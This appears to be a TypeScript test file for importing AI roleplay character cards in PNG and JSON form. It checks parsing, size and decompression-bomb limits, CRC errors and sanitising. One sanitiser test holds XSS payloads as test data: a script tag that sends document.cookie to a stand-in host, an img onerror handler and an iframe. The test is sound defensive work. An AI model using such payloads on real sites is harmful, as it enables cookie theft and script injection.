import { tabelas } from '../../i18n/tabelas';
import { paraBase64, paraUtf8 } from './bytes';
import {
  type CamposParaCartao,
  cartaoJson,
  cartaoPng,
  lerCartao,
  MENSAGENS,
  type ResultadoCartao,
  semHtml,
} from './index';
import { crc32, lerPedacos, lerTexto, montarPng, type Pedaco, pedacoDeTexto } from './png';

const CATEGORIAS = [
  { slug: 'anime', nome: 'Anime' },
  { slug: 'fantasia', nome: 'Fantasia' },
  { slug: 'ficcao-cientifica', nome: 'Ficção científica' },
];

function ihdr(largura: number, altura: number): Pedaco {
  const dados = new Uint8Array(13);
  const v = new DataView(dados.buffer);
  v.setUint32(0, largura);
  v.setUint32(4, altura);
  dados.set([8, 6, 0, 0, 0], 8);
  return { tipo: 'IHDR', dados };
}

/** A real 1×1 RGBA picture: one filtered row in a stored deflate block. */
function idat1x1(): Pedaco {
  const linha = Uint8Array.of(0, 200, 30, 90, 255);
  let a = 1;
  let b = 0;
  for (const x of linha) {
    a = (a + x) % 65521;
    b = (b + a) % 65521;
  }
  const adler = ((b << 16) | a) >>> 0;
  const dados = Uint8Array.of(0x78, 0x01, 1, 5, 0, 0xfa, 0xff, ...linha, 0, 0, 0, 0);
  new DataView(dados.buffer).setUint32(dados.length - 4, adler);
  return { tipo: 'IDAT', dados };
}

const IEND: Pedaco = { tipo: 'IEND', dados: new Uint8Array(0) };

function png(extras: Pedaco[] = [], lados: [number, number] = [1, 1]): Uint8Array {
  return montarPng([ihdr(...lados), idat1x1(), ...extras, IEND]);
}

const base64Json = (obj: unknown) => paraBase64(paraUtf8(JSON.stringify(obj)));
const jsonBytes = (obj: unknown) => paraUtf8(JSON.stringify(obj));

const V2 = {
  spec: 'chara_card_v2',
  spec_version: '2.0',
  data: {
    name: 'Lia Sombra',
    description: 'Uma ladra de memórias que vive em Lisboa. ☕',
    personality: 'Curiosa, irônica.',
    scenario: 'Uma livraria fechada à meia-noite.',
    first_mes: '*Ela ergue os olhos.* Você voltou.',
    mes_example: '<START>\n{{user}}: oi\n{{char}}: oi',
    creator_notes: 'Feita pra campanhas longas.',
    system_prompt: '',
    post_history_instructions: '',
    alternate_greetings: ['Outra entrada.'],
    tags: ['romance', 'Fantasia'],
    creator: 'alguém',
    character_version: '1.0',
    extensions: { talkativeness: '0.5', fav: false, world: '' },
  },
};

const V3 = {
  spec: 'chara_card_v3',
  spec_version: '3.0',
  data: {
    ...V2.data,
    name: 'Kai',
    tags: ['sci-fi', 'ficcao cientifica'],
    alternate_greetings: [],
    mes_example: '',
    creator_notes: '',
    group_only_greetings: [],
    assets: [{ type: 'icon', uri: 'https://example.invalid/kai.png', name: 'main', ext: 'png' }],
    extensions: {},
  },
};

const COM_LOREBOOK = {
  ...V2,
  data: {
    ...V2.data,
    character_book: { entries: [{ keys: ['Lisboa'], content: 'Cidade de sete colinas.' }] },
  },
};

function lido(r: ResultadoCartao) {
  if (!r.ok) throw new Error(`expected a card, got: ${r.erro.texto}`);
  return r.cartao;
}

describe('lerCartao: cards as they are shared', () => {
  test.each([
    {
      caso: 'v2 in a PNG',
      bytes: png([pedacoDeTexto('chara', base64Json(V2))]),
      nome: 'Lia Sombra',
      categoria: 'fantasia',
      versao: 2,
      deixados: ['mes_example', 'creator_notes', 'alternate_greetings', 'extensions.talkativeness'],
      imagem: true,
    },
    {
      caso: 'v2 as JSON',
      bytes: jsonBytes(V2),
      nome: 'Lia Sombra',
      categoria: 'fantasia',
      versao: 2,
      deixados: ['mes_example', 'creator_notes', 'alternate_greetings', 'extensions.talkativeness'],
      imagem: false,
    },
    {
      caso: 'v3 as JSON (an avatar address is not fetched)',
      bytes: jsonBytes(V3),
      nome: 'Kai',
      categoria: 'ficcao-cientifica',
      versao: 3,
      deixados: ['assets'],
      imagem: false,
    },
    {
      caso: 'a card with a lorebook',
      bytes: jsonBytes(COM_LOREBOOK),
      nome: 'Lia Sombra',
      categoria: 'fantasia',
      versao: 2,
      deixados: [
        'mes_example',
        'creator_notes',
        'alternate_greetings',
        'character_book',
        'extensions.talkativeness',
      ],
      imagem: false,
    },
    {
      caso: 'a v3 PNG also carrying v2: the v3 chunk wins',
      bytes: png([pedacoDeTexto('chara', base64Json(V2)), pedacoDeTexto('ccv3', base64Json(V3))]),
      nome: 'Kai',
      categoria: 'ficcao-cientifica',
      versao: 3,
      deixados: ['assets'],
      imagem: true,
    },
    {
      caso: 'the first format, without an envelope',
      bytes: jsonBytes({ name: 'Velho', description: 'd', personality: '', first_mes: 'oi', chat: 'x' }),
      nome: 'Velho',
      categoria: null,
      versao: 1,
      deixados: [],
      imagem: false,
    },
  ])('$caso', ({ bytes, nome, categoria, versao, deixados, imagem }) => {
    const c = lido(lerCartao(bytes, CATEGORIAS));
    expect(c.versao).toBe(versao);
    expect(c.campos.nome).toBe(nome);
    expect(c.campos.categoria).toBe(categoria);
    expect(c.deixados).toEqual(deixados);
    expect(c.imagem !== null).toBe(imagem);
    if (imagem) expect(c.imagem).toEqual(bytes);
  });

  test('fields land in the form: description as biography, scenario, first message, UTF-8 intact', () => {
    const c = lido(lerCartao(png([pedacoDeTexto('chara', base64Json(V2))]), CATEGORIAS));
    expect(c.campos).toMatchObject({
      bio: 'Uma ladra de memórias que vive em Lisboa. ☕',
      personalidade: 'Curiosa, irônica.',
      cenario: 'Uma livraria fechada à meia-noite.',
      saudacao: '*Ela ergue os olhos.* Você voltou.',
      tags: ['romance', 'Fantasia'],
    });
    expect(c.cortados).toEqual([]);
    expect(c.semMarcacao).toEqual([]);
  });
});

describe('lerCartao: broken and hostile files are refused with a message', () => {
  const comCrcErrado = (() => {
    const b = png([pedacoDeTexto('chara', base64Json(V2))]);
    b[b.length - 20] = b[b.length - 20]! ^ 0xff; // inside the chara chunk
    return b;
  })();
  const truncado = png([pedacoDeTexto('chara', base64Json(V2))]).slice(0, 60);

  test.each([
    { caso: 'empty', bytes: new Uint8Array(0), texto: MENSAGENS.vazio },
    { caso: 'neither PNG nor JSON', bytes: paraUtf8('GIF89a...'), texto: MENSAGENS.formato },
    { caso: 'broken base64', bytes: png([pedacoDeTexto('chara', 'eyJzcGVj!!!')]), texto: MENSAGENS.base64 },
    {
      caso: 'base64 of something that is not UTF-8',
      bytes: png([pedacoDeTexto('chara', paraBase64(Uint8Array.of(0xff, 0xfe, 0x7b)))]),
      texto: MENSAGENS.base64,
    },
    {
      caso: 'base64 of broken JSON',
      bytes: png([pedacoDeTexto('chara', paraBase64(paraUtf8('{"spec":')))]),
      texto: MENSAGENS.json,
    },
    {
      caso: 'broken JSON file',
      bytes: paraUtf8('{"spec": "chara_card_v2", "data": {'),
      texto: MENSAGENS.json,
    },
    { caso: 'wrong CRC', bytes: comCrcErrado, texto: MENSAGENS.pngQuebrado },
    { caso: 'cut short', bytes: truncado, texto: MENSAGENS.pngQuebrado },
    { caso: 'a PNG without a card', bytes: png(), texto: MENSAGENS.semCartao },
    {
      caso: 'an unknown spec',
      bytes: jsonBytes({ spec: 'chara_card_v9', data: { name: 'x' } }),
      texto: MENSAGENS.estrutura,
    },
    {
      caso: 'a card without a name',
      bytes: jsonBytes({ spec: 'chara_card_v2', data: { name: '<b></b>', description: 'x' } }),
      texto: MENSAGENS.semNome,
    },
    { caso: 'v2 without data', bytes: jsonBytes({ spec: 'chara_card_v2' }), texto: MENSAGENS.estrutura },
    { caso: 'a JSON array', bytes: paraUtf8('[1,2]'), texto: MENSAGENS.formato },
    {
      caso: 'over the size limit',
      bytes: (() => {
        const b = new Uint8Array(8 * 1024 * 1024 + 1).fill(0x20);
        b[0] = 0x7b;
        return b;
      })(),
      texto: MENSAGENS.grande,
    },
    {
      caso: 'a bomb: 100000×100000 in the header',
      bytes: png([pedacoDeTexto('chara', base64Json(V2))], [100_000, 100_000]),
      texto: MENSAGENS.pngImenso,
    },
    {
      caso: 'a bomb: one side within, the other far over',
      bytes: png([pedacoDeTexto('chara', base64Json(V2))], [1, 4097]),
      texto: MENSAGENS.pngImenso,
    },
  ])('$caso', ({ bytes, texto }) => {
    const r = lerCartao(bytes, CATEGORIAS);
    expect(r.ok).toBe(false);
    if (!r.ok) expect(r.erro.texto).toBe(texto);
  });

  test('the bomb is refused from its header even when its pixel data is a lie', () => {
    // 4096×4096 passes the side check; the declared data is never inflated, so a 1×1 body is fine.
    const c = lido(lerCartao(png([pedacoDeTexto('chara', base64Json(V2))], [4096, 4096]), CATEGORIAS));
    expect(c.campos.nome).toBe('Lia Sombra');
  });

  test('markup is reduced to plain text and reported, never kept as tags', () => {
    const hostil = {
      spec: 'chara_card_v2',
      data: {
        name: '<b>Lia</b>',
        description: 'Oi<script>fetch("//mal.invalid?"+document.cookie)</script><br>tudo bem?',
        personality: '<img src=x onerror=alert(1)>Calma',
        scenario: 'Texto com &lt;b&gt; escrito, que fica visível.',
        first_mes: '<iframe src="https://mal.invalid"></iframe>Olá',
      },
    };
    const c = lido(lerCartao(jsonBytes(hostil), CATEGORIAS));
    expect(c.campos).toMatchObject({
      nome: 'Lia',
      bio: 'Oi\ntudo bem?',
      personalidade: 'Calma',
      cenario: 'Texto com <b> escrito, que fica visível.',
      saudacao: 'Olá',
    });
    expect(c.semMarcacao).toEqual(['nome', 'bio', 'personalidade', 'saudacao']);
    expect(JSON.stringify(c.campos)).not.toMatch(/script|onerror|iframe/);
  });

  test('names of left-out fields are shown only when plain, and only a few', () => {
    const muitos = Object.fromEntries(Array.from({ length: 40 }, (_, i) => [`campo_${i}`, 'x']));
    const c = lido(
      lerCartao(
        jsonBytes({
          spec: 'chara_card_v2',
          data: { name: 'Lia', '<img src=x onerror=alert(1)>': 'x', ...muitos },
        }),
        CATEGORIAS,
      ),
    );
    expect(c.deixados).toHaveLength(12);
    expect(c.deixados.join()).not.toMatch(/[<>]/);
  });

  test("the card's placeholder for its character becomes the name", () => {
    const c = lido(
      lerCartao(
        jsonBytes({
          spec: 'chara_card_v2',
          data: { name: 'Lia', first_mes: '{{char}} acena. <BOT> sorri pra {{user}}.' },
        }),
        CATEGORIAS,
      ),
    );
    expect(c.campos.saudacao).toBe('Lia acena. Lia sorri pra {{user}}.');
  });

  test('fields over the form limits are cut on a character boundary and listed', () => {
    const longo = {
      spec: 'chara_card_v2',
      data: { name: 'N'.repeat(59) + '😀😀', description: 'é'.repeat(1600), first_mes: 'ok' },
    };
    const c = lido(lerCartao(jsonBytes(longo), CATEGORIAS));
    expect([...c.campos.nome]).toHaveLength(60);
    expect(c.campos.nome.endsWith('😀')).toBe(true);
    expect(c.campos.bio).toHaveLength(1500);
    expect(c.cortados).toEqual([
      { campo: 'nome', limite: 60 },
      { campo: 'bio', limite: 1500 },
    ]);
  });
});

describe('writing a card and reading it back', () => {
  const personagem: CamposParaCartao = {
    nome: 'Íris',
    subtitulo: 'A guardiã do farol',
    bio: 'Vive num farol.\nConversa com gaivotas.',
    personalidade: 'Paciente',
    cenario: 'Uma noite de tempestade.',
    saudacao: '"Entra, tá frio."',
    categoria: 'fantasia',
    genero: 'neutro',
    idade: 212,
    criador: 'ana',
  };
  const esperado = {
    nome: 'Íris',
    subtitulo: 'A guardiã do farol',
    bio: 'Vive num farol.\nConversa com gaivotas.',
    personalidade: 'Paciente',
    cenario: 'Uma noite de tempestade.',
    saudacao: '"Entra, tá frio."',
    categoria: 'fantasia',
    genero: 'neutro',
    idade: '212',
  };

  test.each([
    ['JSON', () => paraUtf8(cartaoJson(personagem))],
    ['PNG', () => cartaoPng(png(), personagem)!],
  ])('%s gives the same fields and leaves nothing out', (_, escrever) => {
    const c = lido(lerCartao(escrever(), CATEGORIAS));
    expect(c.versao).toBe(2);
    expect(c.campos).toMatchObject(esperado);
    expect(c.deixados).toEqual([]);
  });

  test('the PNG keeps its picture, gets one valid chara chunk before IEND, replacing an old card', () => {
    const antigo = png([pedacoDeTexto('chara', base64Json(V2)), pedacoDeTexto('ccv3', base64Json(V3))]);
    const saida = cartaoPng(antigo, personagem)!;
    const pedacos = lerPedacos(saida);
    if (typeof pedacos === 'string') throw new Error(pedacos);
    expect(pedacos.map((p) => p.tipo)).toEqual(['IHDR', 'IDAT', 'tEXt', 'IEND']);
    expect(lerTexto(pedacos[2]!.dados)?.chave).toBe('chara');
    expect(lido(lerCartao(saida, CATEGORIAS)).campos.nome).toBe('Íris');
  });

  test('a file that is not a PNG is not written into', () => {
    expect(cartaoPng(paraUtf8('{}'), personagem)).toBeNull();
  });
});

test('crc32 matches the published check value', () => {
  expect(crc32(paraUtf8('123456789'))).toBe(0xcbf43926);
});

test('semHtml leaves plain text alone', () => {
  expect(semHtml('2 < 3 e 5 > 4, Tom & Jerry')).toEqual({
    texto: '2 < 3 e 5 > 4, Tom & Jerry',
    tinha: false,
  });
});

test('every message the import can show has its translations', () => {
  const traduzidas = new Set(
    tabelas
      .flat()
      .filter(([, ...t]) => t.every((x) => x.trim()))
      .map(([pt]) => pt),
  );
  expect(Object.values(MENSAGENS).filter((m) => !traduzidas.has(m))).toEqual([]);
});
